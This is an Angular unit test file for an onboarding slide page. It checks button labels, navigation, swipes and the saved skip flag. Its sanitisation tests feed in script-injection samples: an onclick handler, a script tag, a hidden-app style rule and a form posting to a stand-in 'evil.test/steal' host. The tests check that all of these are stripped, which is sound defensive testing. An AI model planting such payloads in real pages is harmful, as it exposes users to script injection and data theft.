import { TestBed } from '@angular/core/testing';
import { provideNoopAnimations } from '@angular/platform-browser/animations';
import { LazyModalController } from '../overlays';
import { FakeKeyValueStore } from '../platform/key-value-store.fake';
import { KeyValueStore } from '../platform/key-value-store.port';
import { OnboardingPage, OnboardingSlide } from './onboarding.page';

function render(slides: OnboardingSlide[]) {
  const store = new FakeKeyValueStore();
  const modal = { dismiss: vi.fn(async () => true) };
  TestBed.configureTestingModule({
    providers: [provideNoopAnimations(), { provide: KeyValueStore, useValue: store }, { provide: LazyModalController, useValue: modal }],
  });
  const fixture = TestBed.createComponent(OnboardingPage);
  fixture.componentInstance.slides = slides;
  fixture.detectChanges();
  const el = fixture.nativeElement as HTMLElement;
  const buttons = () => [...el.querySelectorAll('.onboarding-buttons button')].map((button) => button.textContent?.trim());
  const click = async (text: string) => {
    ([...el.querySelectorAll('.onboarding-buttons button')] as HTMLElement[]).find((button) => button.textContent?.trim() === text)!.click();
    await redraw();
  };
  // Buttons that leave are removed once their (no-op) animation has ended.
  const redraw = async () => {
    fixture.detectChanges();
    await fixture.whenStable();
    fixture.detectChanges();
  };
  return { fixture, el, store, modal, buttons, click, redraw, page: fixture.componentInstance };
}

const slides = (count: number): OnboardingSlide[] => Array.from({ length: count }, (_, i) => ({ title: `<h2>Écran ${i + 1}</h2>` }));

describe('OnboardingPage', () => {
  it.each<[number, string[][]]>([
    [1, [['Passer', 'Commencer']]],
    [2, [['Passer', 'Suivant'], ['Passer', 'Commencer']]],
    [3, [['Passer', 'Suivant'], ['Passer', 'Précédent', 'Suivant'], ['Passer', 'Commencer']]],
    [4, [['Passer', 'Suivant'], ['Passer', 'Précédent', 'Suivant'], ['Passer', 'Précédent', 'Suivant'], ['Passer', 'Commencer']]],
  ])('with %s slides shows, slide after slide, the buttons %j', async (count, expected) => {
    const { buttons, click } = render(slides(count));
    for (const [index, row] of expected.entries()) {
      expect(buttons()).toEqual(row);
      if (index < expected.length - 1) await click('Suivant');
    }
  });

  it('"Précédent" goes back to the slide before', async () => {
    const { buttons, click, page } = render(slides(3));
    await click('Suivant');
    await click('Précédent');
    expect(page.index).toBe(0);
    expect(buttons()).toEqual(['Passer', 'Suivant']);
  });

  it('shows the drawing as an SVG data address, and titles and texts as sanitised HTML', () => {
    const { el } = render([
      { image: encodeURIComponent('<svg/>'), title: '<h2 onclick="alert(1)">Bienvenue</h2>', text: '<p>Texte<script>alert(2)</script></p>' },
      { image: '' },
    ]);
    const images = el.querySelectorAll('img');
    expect(images).toHaveLength(1);
    expect(images[0].getAttribute('src')).toBe('data:image/svg+xml;utf8,%3Csvg%2F%3E');
    expect(el.querySelector('.onboarding-title')!.innerHTML).toBe('<h2>Bienvenue</h2>');
    expect(el.querySelector('.onboarding-text')!.innerHTML).toBe('<p>Texte</p>');
    expect(el.querySelectorAll('.onboarding-slide')[1].children).toHaveLength(0);
  });

  it('drops forms, fields, buttons and style elements from slide texts, keeping their words', () => {
    const { el } = render([
      {
        title: '<style>ion-app{display:none}</style><h2>Bienvenue</h2>',
        text: '<form action="https://evil.test/steal"><input name="q" value="x"><button type="submit">Envoyer</button></form><p>Texte</p>',
      },
    ]);
    const slide = el.querySelector('.onboarding-slide')!;
    expect(slide.querySelectorAll('form, input, button, style, textarea, select')).toHaveLength(0);
    expect(el.querySelector('.onboarding-title')!.innerHTML).toBe('<h2>Bienvenue</h2>');
    expect(el.querySelector('.onboarding-text')!.textContent).toContain('Texte');
  });

  it.each(['Passer', 'Commencer'])('"%s" stores "onboardingSkip" and closes the modal', async (button) => {
    const { click, store, modal } = render(slides(1));
    await click(button);
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(store.data.get('onboardingSkip')).toBe(true);
    expect(modal.dismiss).toHaveBeenCalledTimes(1);
  });

  it('follows a swipe to the nearest slide', async () => {
    const { fixture, page, buttons, redraw } = render(slides(3));
    const slider = fixture.nativeElement.querySelector('.onboarding-slides') as HTMLElement;
    Object.defineProperty(slider, 'clientWidth', { value: 390 });
    slider.scrollLeft = 2 * 390 - 20;
    slider.dispatchEvent(new Event('scroll'));
    await redraw();
    expect(page.index).toBe(2);
    expect(buttons()).toEqual(['Passer', 'Commencer']);
  });
});
